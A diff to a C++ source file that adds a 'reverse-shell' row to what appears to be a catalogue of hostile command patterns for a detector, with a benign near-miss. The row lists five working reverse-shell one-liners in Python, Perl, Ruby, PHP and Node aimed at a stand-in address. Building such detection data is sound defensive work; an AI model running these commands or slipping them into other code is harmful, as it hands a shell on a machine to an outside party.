@@ -203,4 +203,21 @@ constexpr Row kEnvironmentToNetwork{
     .near_misses = kWords<"env | grep PATH">,
 };
 
+constexpr Row kReverseShell{
+    .id = "flows.reverse-shell",
+    .description = "a program that connects a shell to the network, for someone else to drive",
+    .examples = kWords<
+        "python3 -c 'import socket,os,pty;s=socket.socket();s.connect((\"203.0.113.5\",4444));"
+        "[os.dup2(s.fileno(),f) for f in (0,1,2)];pty.spawn(\"/bin/sh\")'",
+        "perl -e 'use Socket;socket(S,PF_INET,SOCK_STREAM,getprotobyname(\"tcp\"));"
+        "connect(S,sockaddr_in(4444,inet_aton(\"203.0.113.5\")));open(STDIN,\">&S\");"
+        "exec(\"/bin/sh -i\");'",
+        "ruby -rsocket -e 'c=TCPSocket.new(\"203.0.113.5\",4444);exec(\"/bin/sh "
+        "-i\",[:in,:out,:err]=>c)'",
+        "php -r '$s=fsockopen(\"203.0.113.5\",4444);exec(\"/bin/sh -i <&3 >&3 2>&3\");'",
+        "node -e 'const s=require(\"net\").connect(4444,\"203.0.113.5\");"
+        "const p=require(\"child_process\").spawn(\"/bin/sh\");s.pipe(p.stdin);p.stdout.pipe(s)'">,
+    .near_misses = kWords<"python3 -c 'import socket; print(socket.gethostname())'">,
+};
+
 }  // namespace corvane::knowledge
